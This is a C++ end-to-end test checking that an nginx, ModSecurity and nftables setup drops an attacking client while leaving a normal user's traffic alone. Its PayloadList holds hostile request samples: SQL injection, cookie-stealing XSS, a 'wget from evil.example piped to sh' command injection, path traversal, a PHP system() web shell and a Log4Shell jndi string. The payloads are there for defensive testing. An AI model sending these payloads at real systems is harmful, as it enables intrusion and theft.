// Web attackers stopped, real users left alone, with real packets: nginx
// with ModSecurity and the Core Rule Set (the shipped snippet) listens in the
// server namespace of a NetworkPair, web-feed follows its logs into the real
// queues, and agent-host runs the module with --enforce nftables and its
// default decisions. An attacker and a user send their requests from the
// client namespace, one at a time; after each request ModSecurity refused,
// the test waits (generous deadline) for its web event to be recorded, so
// what counts is the number of requests answered, never how fast.
//
// The host uses the module's real queue names in /dev/shm (this folder holds
// USES_MODULE_QUEUES); each test makes its own namespaces, sandbox and nft
// table.
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "tests/e2e/network_pair.h"
#include "tests/support/host_sandbox.h"
#include "tests/support/queue_test_env.h"

namespace {

namespace fs = std::filesystem;
using e2e_test::kClientAddress;
using e2e_test::kSecondClientAddress;
using e2e_test::kServerAddress;
using e2e_test::NetworkPair;
using host_test::kAgentHost;
using host_test::ReadFile;

const std::string kNginx = "/usr/sbin/nginx";
const std::string kModSecurityModule = "/usr/lib/nginx/modules/ngx_http_modsecurity_module.so";
const std::string kShipped = std::string(FILTER_LOG_SOURCE_DIR) + "/feeds/web/nginx/";
const std::string kWebFeed = std::string(FILTER_LOG_BINARY_DIR) + "/web-feed";
// The site's port inside the server namespace (its own port space).
constexpr int kSitePort = 18080;

std::string Get(const std::string& target, const std::string& user_agent = "Mozilla/5.0 (X11)") {
  return "GET " + target + " HTTP/1.1\r\nHost: shop.example.test\r\nUser-Agent: " + user_agent +
         "\r\nAccept: text/html\r\nConnection: close\r\n\r\n";
}

std::string Replaced(std::string text, const std::string& from, const std::string& to) {
  for (size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size())
    text.replace(at, from.size(), to);
  return text;
}

// SQL injection, XSS, RCE, traversal, PHP injection, exploit signatures and
// scanner user agents, as a tool sends them at one site.
std::vector<std::string> PayloadList() {
  return {
      Get("/index.html?id=1%27%20union%20select%20password%20from%20users--"),
      Get("/index.html?id=1%27%20or%20%271%27%3D%271"),
      Get("/index.html?q=%3Cscript%3Ealert(document.cookie)%3C/script%3E"),
      Get("/index.html?cmd=%3Bwget%20http%3A%2F%2Fevil.example%2Fx.sh%20-O-%7Csh"),
      Get("/index.html?file=..%2F..%2F..%2F..%2Fwindows%2Fwin.ini"),
      Get("/index.html?x=%3C%3Fphp%20system(%24_GET%5B%27c%27%5D)%3B%20%3F%3E"),
      Get("/search.html?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd"),
      Get("/index.html", "Nikto/2.1.6"),
      Get("/index.html", "${jndi:ldap://198.51.100.1/a}"),
      Get("/search.html?id=1%20union%20all%20select%20null,null--", "sqlmap/1.7.2#stable"),
  };
}

class WebDecisions : public ::testing::Test {
 protected:
  void SetUp() override {
    for (const std::string& file : {kNginx, kModSecurityModule, kWebFeed, kAgentHost})
      ASSERT_TRUE(fs::exists(file)) << file
                                    << " is missing (scripts/install-deps.sh installs nginx and "
                                       "ModSecurity; the build makes the programs)";
    ASSERT_TRUE(net_.ok()) << net_.error();
    host_test::RemoveQueues();
    for (const auto& [name, value] : box_.env()) setenv(name.c_str(), value.c_str(), 1);
    root_ = box_.root;
    site_ = root_ + "/nginx";
    table_ = "halvex_web_" + std::to_string(getpid());
  }
  void TearDown() override {
    Stop(&feed_, SIGTERM);
    Stop(&host_, SIGTERM);
    const pid_t nginx = static_cast<pid_t>(std::atoi(ReadFile(site_ + "/nginx.pid").c_str()));
    if (nginx > 0) kill(nginx, SIGTERM);
    if (HasFailure()) {
      std::fprintf(stderr, "host:\n%s\nweb-feed:\n%s\nnginx:\n%s\ndecisions:\n%s\nblocks:\n%s",
                   ReadFile(root_ + "/host.err").c_str(), ReadFile(root_ + "/feed.err").c_str(),
                   ReadFile(site_ + "/logs/error.log").c_str(), Command({"decisions"}).c_str(),
                   Command({"blocks", "--all"}).c_str());
    }
    host_test::RemoveQueues();
  }

  // nginx on the server address, web-feed following its logs, agent-host
  // enforcing with `more`; then a warm-up from the server's own address
  // (never blocked) until web-feed is seen to pass on what nginx logs.
  void StartSite(std::vector<std::string> more) {
    WriteSite();
    for (const char* log : {"halvex-modsec-audit.json", "halvex-access.json"})
      std::ofstream(site_ + "/logs/" + log);
    ASSERT_EQ(NetworkPair::Run(net_.server(),
                               {kNginx, "-p", site_, "-c", site_ + "/nginx.conf", "-e",
                                site_ + "/logs/error.log"},
                               root_ + "/nginx.out"),
              0)
        << ReadFile(root_ + "/nginx.out") << ReadFile(site_ + "/logs/error.log");
    std::vector<std::string> argv =
        host_test::HostArgs(box_, {"--enforce", "nftables", "--nft-table", table_});
    argv.insert(argv.end(), more.begin(), more.end());
    host_ = NetworkPair::Start(net_.server(), argv, root_ + "/host.out", root_ + "/host.err");
    ASSERT_GT(host_, 0);
    ASSERT_TRUE(transport_test::WaitFor(
        [&] { return ReadFile(root_ + "/host.err").find("init returned") != std::string::npos; },
        20))
        << "agent-host did not start";
    feed_ = NetworkPair::Start(net_.server(),
                               {kWebFeed, "--config", box_.config, "--modsec-log",
                                site_ + "/logs/halvex-modsec-audit.json", "--access-log",
                                site_ + "/logs/halvex-access.json", "--state-dir", root_ + "/state",
                                "--poll-interval", "20", "--log-level", "info"},
                               root_ + "/feed.out", root_ + "/feed.err");
    ASSERT_GT(feed_, 0);
    bool seen = false;
    for (int i = 0; i < 30 && !seen; ++i) {
      ASSERT_EQ(net_.HttpStatus(kServerAddress, kSitePort, PayloadList()[0]), 403);
      seen = transport_test::WaitFor([&] { return WebEvents("") > 0; }, 1);
    }
    ASSERT_TRUE(seen) << "no web event reached the host";
    events_ = WebEvents("");
  }

  void WriteSite() {
    for (const char* dir : {"/html", "/logs", "/tmp"}) fs::create_directories(site_ + dir);
    std::ofstream(site_ + "/html/index.html") << "<html>home</html>\n";
    std::ofstream(site_ + "/html/search.html") << "<html>search</html>\n";
    std::ofstream(site_ + "/site.conf") << Replaced(
        Replaced(ReadFile(kShipped + "halvex-web-feed.conf"), "/var/log/nginx/", site_ + "/logs/"),
        "/etc/halvex/nginx/modsecurity.conf", site_ + "/modsecurity.conf");
    std::ofstream(site_ + "/modsecurity.conf")
        << Replaced(ReadFile(kShipped + "modsecurity.conf"), "/var/log/nginx/", site_ + "/logs/");
    const std::string& p = site_;
    std::ofstream(site_ + "/nginx.conf")
        << "load_module " << kModSecurityModule << ";\npid " << p << "/nginx.pid;\n"
        << "user root root;\nworker_processes 1;\nevents { worker_connections 64; }\nhttp {\n"
        << "  client_body_temp_path " << p << "/tmp/body; proxy_temp_path " << p << "/tmp/proxy;\n"
        << "  fastcgi_temp_path " << p << "/tmp/fcgi; uwsgi_temp_path " << p << "/tmp/uwsgi;\n"
        << "  scgi_temp_path " << p << "/tmp/scgi;\n  include " << p << "/site.conf;\n"
        << "  server { listen " << kServerAddress << ":" << kSitePort << "; root " << p
        << "/html; }\n}\n";
  }

  static void Stop(pid_t* pid, int signal) {
    if (*pid <= 0) return;
    kill(*pid, signal);
    int status = 0;
    waitpid(*pid, &status, 0);
    *pid = -1;
  }

  // Web events recorded from `ip` ("": all).
  size_t WebEvents(const std::string& ip) {
    if (!fs::exists(box_.db)) return 0;
    const std::vector<host_test::DbRow> rows = host_test::ReadDatabase(box_.db);
    size_t n = 0;
    for (const host_test::DbRow* row : host_test::RowsOf(rows, "web_events"))
      n += ip.empty() || row->text.at("ip") == ip ? 1 : 0;
    return n;
  }

  // One request from `source`; when ModSecurity refused it, waits until its
  // web event is recorded. The status, 0 when nothing answered.
  int Send(const std::string& source, const std::string& request) {
    const int status = net_.HttpStatus(source, kSitePort, request);
    if (status == 403) {
      ++events_;
      EXPECT_TRUE(transport_test::WaitFor([&] { return WebEvents("") >= events_; }, 20))
          << "no web event for " << request;
    }
    return status;
  }

  std::string Command(std::vector<std::string> args) {
    std::vector<std::string> argv = {kAgentHost};
    argv.insert(argv.end(), args.begin(), args.end());
    argv.insert(argv.end(), {"--db", box_.db});
    const std::string log = root_ + "/command.out";
    fs::remove(log);
    NetworkPair::Run(net_.server(), argv, log);
    return ReadFile(log);
  }

  NetworkPair net_;
  host_test::Sandbox box_;
  std::string root_, site_, table_;
  pid_t host_ = -1, feed_ = -1;
  size_t events_ = 0;
};

TEST_F(WebDecisions, PayloadListIsDroppedWithinTenRequestsAndUsersNeverAre) {
  StartSite({});
  ASSERT_TRUE(net_.Connects(kSecondClientAddress));

  // A user: a crawl over pages with query strings, then an API burst in
  // which ModSecurity refuses a few texts, again and again at one form.
  int user_answered = 0, user_refused = 0, user_sent = 0;
  for (int i = 0; i < 60; ++i, ++user_sent) {
    const int status =
        Send(kSecondClientAddress, Get("/search.html?q=shoes+size+" + std::to_string(i) +
                                       "&page=" + std::to_string(i % 7) + "&sort=price"));
    user_answered += status != 0 ? 1 : 0;
  }
  const char* texts[] = {"50%25+off",       "ls+-la+tutorial",   "java+%24%7Bversion%7D",
                         "red+shoes",       "select+a+size",     "1%27+or+%271%27%3D%271",
                         "winter+boots+42", "cheap+and+cheerful"};
  for (int i = 0; i < 120; ++i, ++user_sent) {
    const int status = Send(kSecondClientAddress, Get(std::string("/search.html?q=") +
                                                      texts[i % (sizeof texts / sizeof *texts)]));
    user_answered += status != 0 ? 1 : 0;
    user_refused += status == 403 ? 1 : 0;
  }
  EXPECT_EQ(user_answered, user_sent) << "the user was dropped";
  EXPECT_GT(user_refused, 0) << "the burst is meant to hold refusals";
  EXPECT_TRUE(net_.Connects(kSecondClientAddress));

  // The attacker: every request answered until it is dropped.
  int answered = 0;
  for (const std::string& request : PayloadList()) {
    if (Send(kClientAddress, request) == 0) break;
    ++answered;
  }
  EXPECT_GE(answered, 1);
  EXPECT_LE(answered, 10) << "the payload list was answered in full";
  EXPECT_TRUE(transport_test::WaitFor([&] { return !net_.Connects(kClientAddress); }, 20));
  EXPECT_FALSE(net_.Connects(kClientAddress)) << "packets from the attacker still arrive";
  EXPECT_TRUE(net_.Connects(kSecondClientAddress)) << "the user is dropped too";

  const std::string decisions = Command({"decisions"});
  EXPECT_NE(decisions.find(std::string(" ") + kClientAddress + " "), std::string::npos)
      << decisions;
  EXPECT_NE(decisions.find("-> blocked"), std::string::npos) << decisions;
  EXPECT_EQ(decisions.find(kSecondClientAddress), std::string::npos) << decisions;
  const std::string blocks = Command({"blocks"});
  EXPECT_NE(blocks.find(kClientAddress), std::string::npos) << blocks;
  EXPECT_NE(blocks.find("remark: decision "), std::string::npos) << blocks;
  EXPECT_EQ(blocks.find(kSecondClientAddress), std::string::npos) << blocks;
}

TEST_F(WebDecisions, AllowlistedAddressIsNeverDropped) {
  StartSite({"--allow", std::string(kClientAddress) + "/32"});
  int answered = 0;
  for (const std::string& request : PayloadList()) answered += Send(kClientAddress, request) != 0;
  EXPECT_EQ(answered, static_cast<int>(PayloadList().size()));
  EXPECT_GE(WebEvents(kClientAddress), PayloadList().size() - 2) << "the attacks were seen";
  EXPECT_TRUE(net_.Connects(kClientAddress));
  EXPECT_EQ(Command({"decisions"}), "no decisions\n");
  EXPECT_EQ(Command({"blocks"}), "no active blocks\n");
}

}  // namespace
